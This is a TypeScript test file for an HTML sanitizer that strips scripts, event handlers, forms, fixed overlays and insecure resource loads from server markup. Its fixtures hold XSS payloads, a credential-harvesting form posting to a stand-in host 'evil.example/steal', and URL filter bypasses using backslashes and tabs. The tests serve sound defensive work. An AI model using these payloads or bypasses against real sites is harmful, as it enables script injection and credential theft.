/*
 * Checks what `format` removes from server HTML, what it rewrites and what it must leave alone.
 * Most tests run markup through `format`, load the result into a detached element with `parse` and
 * query that, so they depend on the resulting elements and attributes and not on how the HTML text
 * is spelled. The DOM shim is imported first because `parse` needs `document`.
 */
import '@/test/dom-shim';
import { describe, expect, it } from 'vitest';
import { format } from './format';

/**
 * The box is never attached to the page; it only turns the output back into elements that can be
 * queried.
 */
function parse(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = html;
  return box;
}

describe('format', () => {
  it('removes scripts, event handlers and script addresses but keeps the text', () => {
    const out = format(
      '<p onclick="steal()">好货<script>alert(1)</script></p>' +
        '<a href="javascript:alert(2)">链接</a><img src="x.png" onerror="alert(3)">' +
        '<style>body{display:none}</style><a href="JaVaScRiPt:alert(4)">！</a>' +
        '<iframe src="https://x.example"></iframe><img src="y.png" onload="alert(5)">',
    );
    // This looks at the raw output, because a handler left in an attribute would not appear in
    // `textContent`.
    expect(out).not.toMatch(/script|onclick|onerror|javascript:|alert|display:none/i);
    const box = parse(out);
    // Script and style go together with their contents, while a link that loses its address keeps
    // its words.
    expect(box.textContent).toBe('好货链接！');
    // Null means the `href` attribute is gone but the link element is still there; the second link
    // spells its scheme in mixed case.
    expect([...box.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual([null, null]);
    expect([...box.querySelectorAll('img')].map((img) => img.getAttribute('src'))).toEqual(['x.png', 'y.png']);
  });

  it('fits every picture to the screen width, over any size the server set', () => {
    // The first picture brings its own `max-width` and an `!important` height, so adding rules
    // beside them would not be enough: both have to be replaced. The second has only a `width`
    // attribute.
    const box = parse(
      format(
        '<p><img src="/upload/a.png" style="width:800px;max-width:800px;height:600px !important"></p>' +
          '<img src="b.jpg" width="900">',
      ),
    );
    const styles = [...box.querySelectorAll('img')].map(({ style }) => ({
      width: style.width,
      maxWidth: style.maxWidth,
      height: style.height,
      important: style.getPropertyPriority('height'),
    }));
    // The 800px width may stay because `max-width: 100%` caps it. The empty priority shows that
    // the server's `!important` went with its height, and `height: auto` keeps the proportions
    // once the width shrinks.
    expect(styles).toEqual([
      { width: '800px', maxWidth: '100%', height: 'auto', important: '' },
      { width: '', maxWidth: '100%', height: 'auto', important: '' },
    ]);
    expect(box.querySelector('img')?.getAttribute('src')).toBe('/upload/a.png');
  });

  it('keeps the words the server gave a picture and gives the others none to read out', () => {
    // The second picture has no `alt` at all and must gain an empty one; `getAttribute` would
    // return null if it were left out.
    const box = parse(format('<img src="a.png" alt="整箱实拍"><img src="b.png"><img src="c.png" alt="">'));
    expect([...box.querySelectorAll('img')].map((img) => img.getAttribute('alt'))).toEqual(['整箱实拍', '', '']);
  });

  it('keeps ordinary links and formatting', () => {
    const box = parse(format('<h3>规则</h3><p><b>满100减10</b> <a href="https://shop.example/r">详情</a></p>'));
    expect(box.querySelector('b')?.textContent).toBe('满100减10');
    expect(box.querySelector('a')?.getAttribute('href')).toBe('https://shop.example/r');
  });

  // These elements are unwrapped and not deleted whole: the text of the textarea, the option and
  // the button survives in its original order.
  it('removes forms, their controls and embedded content, keeping the words around them', () => {
    const box = parse(
      format(
        '<p>领取须知</p><form action="https://evil.example/steal" method="post">' +
          '<input name="phone"><input type="password" name="pw"><textarea>备注</textarea>' +
          '<select><option>一</option></select><button type="submit">登录</button></form>' +
          '<iframe src="https://evil.example"></iframe><object data="x.swf"></object><embed src="y.swf">',
      ),
    );
    expect(box.querySelector('form, input, button, textarea, select, option, iframe, object, embed')).toBeNull();
    expect(box.textContent).toBe('领取须知备注一登录');
  });

  // The second row varies case, spacing and priority, so a plain search for "position:fixed" would
  // not pass. An empty colour means the row sets none.
  it.each([
    ['position:fixed;inset:0;z-index:9999;color:red', 'red'],
    ['color: red; POSITION: Fixed !important', 'red'],
    ['position:absolute;top:0', ''],
    ['position:fixed', ''],
  ])('strips the position from %j and keeps the rest', (style, color) => {
    const element = parse(format(`<div style="${style}">弹层</div>`)).querySelector('div');
    // The attribute may be absent when position was the only declaration, hence the fallback to an
    // empty text.
    expect(element?.getAttribute('style') ?? '').not.toMatch(/position/i);
    expect(element?.style.color).toBe(color);
    expect(element?.textContent).toBe('弹层');
  });

  it('drops a style left with nothing in it', () => {
    // The attribute itself must disappear, not just become empty.
    expect(parse(format('<p style="position:fixed">字</p>')).querySelector('p')?.hasAttribute('style')).toBe(false);
  });

  describe('loads only from the server of the app or over https', () => {
    // Each row gives the markup, the element and attribute to look at, and the value expected
    // afterwards, null for a removed attribute. Browsers read a backslash in such an address as a
    // slash and ignore tabs and leading blanks, so those two rows lead to another host or to http
    // although they do not look like it. One http candidate drops the whole `srcset`, not just
    // that entry. `url(#p)` stays because it points into the same document.
    it.each([
      ['a picture over http', '<img src="http://evil.example/p.png">', 'img', 'src', null],
      ['a picture of another host without a scheme', '<img src="//evil.example/p.png">', 'img', 'src', null],
      ['a picture hidden behind a backslash', '<img src="/\\evil.example/p.png">', 'img', 'src', null],
      ['a picture with blanks in its scheme', '<img src=" ht\ttp://evil.example/p.png">', 'img', 'src', null],
      ['a picture over https', '<img src="https://cdn.example/p.png">', 'img', 'src', 'https://cdn.example/p.png'],
      ['a picture on the own server', '<img src="/upload/p.png">', 'img', 'src', '/upload/p.png'],
      [
        'a picture inline',
        '<img src="data:image/png;base64,iVBORw0KGgo=">',
        'img',
        'src',
        'data:image/png;base64,iVBORw0KGgo=',
      ],
      ['a video poster over http', '<video poster="http://evil.example/v.png"></video>', 'video', 'poster', null],
      [
        'a table ground over http',
        '<table background="http://evil.example/t.png"></table>',
        'table',
        'background',
        null,
      ],
      [
        'an SVG picture over http',
        '<svg><image href="http://evil.example/s.png"></image></svg>',
        'image',
        'href',
        null,
      ],
      [
        'an SVG picture by xlink:href',
        '<svg><image xlink:href="http://evil.example/s.png"></image></svg>',
        'image',
        'xlink:href',
        null,
      ],
      [
        'an SVG fill from another site',
        '<svg><rect fill="url(http://evil.example/f.svg#p)"></rect></svg>',
        'rect',
        'fill',
        null,
      ],
      ['an SVG fill of its own', '<svg><rect fill="url(#p)"></rect></svg>', 'rect', 'fill', 'url(#p)'],
      [
        'picture candidates with one over http',
        '<img srcset="/a.png 1x, http://evil.example/b.png 2x">',
        'img',
        'srcset',
        null,
      ],
      [
        'picture candidates of its own',
        '<img srcset="/a.png 1x, https://cdn.example/b.png 2x">',
        'img',
        'srcset',
        '/a.png 1x, https://cdn.example/b.png 2x',
      ],
    ])('%s', (_case, markup, selector, attribute, kept) => {
      // If the element itself were removed, the optional chain would give undefined, which is not
      // null, so the null rows also prove that the element is kept.
      expect(parse(format(markup)).querySelector(selector)?.getAttribute(attribute)).toBe(kept);
    });

    // Only the offending background is dropped; the colour beside it has to survive. The last
    // column is the picture address expected to remain, empty when none may.
    it.each([
      ['background:url(http://evil.example/bg.png);color:red', 'red', ''],
      ["background-image:url('//evil.example/bg.png');color:red", 'red', ''],
      ['background-image:url(https://cdn.example/bg.png);color:red', 'red', 'https://cdn.example/bg.png'],
      ['background-image:url(/upload/bg.png)', '', '/upload/bg.png'],
    ])('a style %j keeps only what loads over https or from its own server', (style, color, picture) => {
      const element = parse(format(`<p style="${style}">字</p>`)).querySelector('p');
      expect(element?.style.color ?? '').toBe(color);
      expect(element?.getAttribute('style') ?? '').not.toContain('evil');
      // Every text contains the empty text, so for the first two rows the check on the attribute
      // above is the one that proves the removal.
      expect(element?.style.backgroundImage ?? '').toContain(picture);
    });

    // The same `xlink:href` is removed from an SVG image but kept on an SVG link: an image loads
    // by itself, while a link does nothing until it is tapped. The rule therefore has to look at
    // the element as well as the attribute.
    it('keeps links whatever their address: the rich-text view decides where a tap leads', () => {
      const box = parse(
        format('<a href="http://shop.example/r">详情</a><svg><a xlink:href="http://shop.example/s">图</a></svg>'),
      );
      expect(box.querySelector('a')?.getAttribute('href')).toBe('http://shop.example/r');
      expect(box.querySelector('svg a')?.getAttribute('xlink:href')).toBe('http://shop.example/s');
    });
  });

  // A number is not turned into text: 42 gives "" just as null does.
  it.each([undefined, null, '', 42])('gives an empty text for %s', (value) => {
    expect(format(value)).toBe('');
  });
});
